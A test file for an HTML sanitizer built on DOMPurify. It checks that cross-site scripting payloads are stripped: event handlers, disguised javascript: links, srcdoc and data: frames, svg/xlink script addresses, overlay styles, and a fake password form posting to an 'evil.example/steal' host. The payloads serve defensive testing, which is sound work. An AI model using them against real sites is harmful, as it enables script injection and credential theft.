/*
 * Feeds markup to `sanitizeHtml` and compares the returned text character by character, so
 * attribute order and spacing count as well. The cases cover what is removed, what passes
 * unchanged, how links and frames are rewritten, and the stricter `textOnly` mode. The function
 * keeps one configured purifier per mode and reuses it across calls, so some tests call it twice
 * or call DOMPurify itself to show that neither the modes nor the shared instance affect each
 * other.
 */
import DOMPurify from 'dompurify';

import { sanitizeHtml } from './html-sanitizer';

/**
 * Begins with https, which the hook demands of a frame's address; a frame with any other source is
 * removed whole.
 */
const VIDEO = 'https://video.example/embed/42';
/**
 * Written out again rather than imported, so a change to the sandbox in the sanitizer has to be
 * repeated here, in the same word order.
 */
const SANDBOX = 'allow-scripts allow-same-origin allow-presentation allow-popups';

describe('sanitizeHtml', () => {
  // Rows give a title, the input and the exact output. A style without lifting declarations keeps
  // its text as written (`color: red`), but one that loses a declaration is written anew by the
  // browser, hence the closing semicolon in `color: red;`. `inset: 0` is parsed into top, right,
  // bottom and left, which the property filter also matches. A link whose script address was
  // removed has no address left, so it gets no `target` or `rel`.
  it.each([
    ['an error handler on an image', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['a script link', '<a href="javascript:alert(1)">go</a>', '<a>go</a>'],
    ['a disguised script link', '<a href=" JaVaScRiPt:alert(1)">go</a>', '<a>go</a>'],
    [
      'a load handler on svg',
      '<svg onload="alert(1)"><circle r="1"></circle></svg>',
      '<svg><circle r="1"></circle></svg>',
    ],
    ['a script element', '<script>alert(1)</script><p>ok</p>', '<p>ok</p>'],
    [
      'a click handler beside a style',
      '<p style="color: red" onclick="x()">t</p>',
      '<p style="color: red">t</p>',
    ],
    [
      'an inline frame document',
      `<iframe src="${VIDEO}" srcdoc="<script>alert(1)</script>"></iframe>`,
      `<iframe src="${VIDEO}" sandbox="${SANDBOX}"></iframe>`,
    ],
    [
      'a frame asking for the camera and top navigation',
      `<iframe src="${VIDEO}" allow="camera; microphone" sandbox="allow-top-navigation allow-forms"></iframe>`,
      `<iframe src="${VIDEO}" sandbox="${SANDBOX}"></iframe>`,
    ],
    [
      'a data frame',
      '<iframe src="data:text/html,<script>alert(1)</script>"></iframe><p>ok</p>',
      '<p>ok</p>',
    ],
    ['a plain http frame', '<iframe src="http://video.example/embed/42"></iframe>', ''],
    ['a script frame', '<iframe src="javascript:alert(1)"></iframe>', ''],
    ['a protocol-relative frame', '<iframe src="//video.example/embed/42"></iframe>', ''],
    ['a frame without source', '<iframe></iframe>', ''],
    ['plugin content', '<object data="x.swf"></object><embed src="x.swf">', ''],
    ['a form action script', '<form action="javascript:alert(1)"><p>f</p></form>', '<p>f</p>'],
    [
      'a fake password form',
      '<form action="https://evil.example/steal" method="post"><p>Session expired</p>' +
        '<input type="password" name="p"><select><option>a</option></select>' +
        '<textarea>t</textarea><button type="submit">Sign in</button></form>',
      '<p>Session expired</p>',
    ],
    ['a style sheet that hides the app', '<style>body{display:none}</style><p>ok</p>', '<p>ok</p>'],
    [
      'a fixed full-window overlay',
      '<div style="position: fixed; inset: 0; z-index: 99999; background: white">Pay here</div>',
      '<div style="background: white;">Pay here</div>',
    ],
    [
      'lifting declarations hidden behind a comment or in capitals',
      '<p style="color: red; /*;*/POSITION: absolute; top: 0; left: 0; transform: translateY(-100px)">t</p>',
      '<p style="color: red;">t</p>',
    ],
    ['a style left with nothing', '<p style="position: fixed; bottom: 0">t</p>', '<p>t</p>'],
    [
      'an svg script address',
      '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>',
      '<svg><a><text>x</text></a></svg>',
    ],
    [
      'an svg xlink script address',
      '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
      '<svg><a><text>x</text></a></svg>',
    ],
    [
      'an image map script address',
      '<map name="m"><area href="javascript:alert(1)"></map>',
      '<map name="m"><area></map>',
    ],
    [
      'a math-wrapped script',
      '<math><mi><script>alert(1)</script></mi></math>',
      '<math><mi></mi></math>',
    ],
  ])('removes %s', (_case, dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean);
  });

  // Input and expected output are the same text here. The frame row already ends with the sandbox
  // because the markup's own value is dropped and the fixed one is set last, which puts it back in
  // the same place.
  it.each([
    ['formatting', '<h2>Title</h2><p><strong>b</strong> <em>i</em><br></p><ol><li>one</li></ol>'],
    ['images', '<img src="https://cdn.example/x.png" alt="x" style="width: 100%">'],
    [
      'boxed styles',
      '<p style="color: red; margin: 0 4px; font-size: 18px; text-align: center">t</p>',
    ],
    [
      'https frames, sandboxed',
      `<iframe src="${VIDEO}" allowfullscreen="" frameborder="0" sandbox="${SANDBOX}"></iframe>`,
    ],
  ])('keeps %s', (_case, html) => {
    expect(sanitizeHtml(html)).toBe(html);
  });

  // `target` is already `_blank` and stays where it stands; `rel` is new and so comes after it.
  it('keeps a new-window link but cuts its way back to the app', () => {
    expect(sanitizeHtml('<a href="https://x.example" target="_blank">x</a>')).toBe(
      '<a href="https://x.example" target="_blank" rel="noopener noreferrer">x</a>',
    );
  });

  const LESSON = 'https://kuravo.example/lesson/1';
  const OUTSIDE = 'target="_blank" rel="noopener noreferrer"';

  // The hook overwrites `target` and `rel` on any `a` or `area` with an address, whatever the
  // markup asked for: `target="_top" rel="opener"` comes out as the `OUTSIDE` text. The SVG rows
  // matter because those elements have lower-case node names and may carry the address in the
  // xlink attribute, where a plain `href` lookup finds nothing.
  it.each([
    ['a plain link', `<a href="${LESSON}">lesson</a>`, `<a href="${LESSON}" ${OUTSIDE}>lesson</a>`],
    [
      'a link for the same window',
      `<a href="${LESSON}" target="_self">lesson</a>`,
      `<a href="${LESSON}" ${OUTSIDE}>lesson</a>`,
    ],
    [
      'a link for the top window that keeps its opener',
      `<a href="${LESSON}" target="_top" rel="opener">lesson</a>`,
      `<a href="${LESSON}" ${OUTSIDE}>lesson</a>`,
    ],
    [
      'an image map area',
      `<map name="m"><area shape="rect" coords="0,0,9,9" href="${LESSON}" target="_self"></map>`,
      `<map name="m"><area shape="rect" coords="0,0,9,9" href="${LESSON}" ${OUTSIDE}></map>`,
    ],
    [
      'an svg link',
      `<svg><a href="${LESSON}"><text>x</text></a></svg>`,
      `<svg><a href="${LESSON}" ${OUTSIDE}><text>x</text></a></svg>`,
    ],
    [
      'an svg link by its xlink address',
      `<svg><a xlink:href="${LESSON}" target="_top"><text>x</text></a></svg>`,
      `<svg><a xlink:href="${LESSON}" ${OUTSIDE}><text>x</text></a></svg>`,
    ],
  ])('opens %s in a new window without a way back', (_case, html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean);
  });

  // Such input returns before a purifier is looked up or created.
  it.each([null, undefined, ''])('gives an empty text for %s', (html) => {
    expect(sanitizeHtml(html)).toBe('');
  });

  it('leaves the shared DOMPurify instance at its defaults', () => {
    // Makes sure the private media instance exists and has been configured before the shared one
    // is tried.
    sanitizeHtml(`<iframe src="${VIDEO}"></iframe>`);
    // DOMPurify does not allow frames by default, so an empty result shows that `ADD_TAGS` stayed
    // with the private instance.
    expect(DOMPurify.sanitize(`<iframe src="${VIDEO}"></iframe>`)).toBe('');
  });

  // The text-only configuration extends the forbidden tags of the default one and keeps the rest,
  // so the last row loses its handler and keeps its style just as in media mode. Text beside a
  // dropped element survives: the `a` before the image is still there.
  it.each([
    ['an image', '<p>a<img src="https://cdn.example/x.png"></p>', '<p>a</p>'],
    ['a picture', '<picture><source srcset="https://cdn.example/x.webp"></picture>b', 'b'],
    ['an https frame', `<iframe src="${VIDEO}"></iframe><p>c</p>`, '<p>c</p>'],
    ['players', '<video src="https://v.example/a.mp4"></video><audio src="a.mp3"></audio>d', 'd'],
    ['plugins', '<object data="x.swf"></object><embed src="x.swf">e', 'e'],
    [
      'a handler as ever',
      '<b onclick="x()" style="color: red">f</b>',
      '<b style="color: red">f</b>',
    ],
  ])('in text-only mode also drops %s', (_case, dirty, clean) => {
    expect(sanitizeHtml(dirty, 'textOnly')).toBe(clean);
  });

  // Purifiers are cached by mode. With a single shared one, the configuration of the first call
  // would stick, and the image would be lost in the second.
  it('keeps media in the default mode after a text-only use', () => {
    sanitizeHtml('<img src="https://cdn.example/x.png">', 'textOnly');
    expect(sanitizeHtml('<img src="https://cdn.example/x.png">')).toBe(
      '<img src="https://cdn.example/x.png">',
    );
  });
});
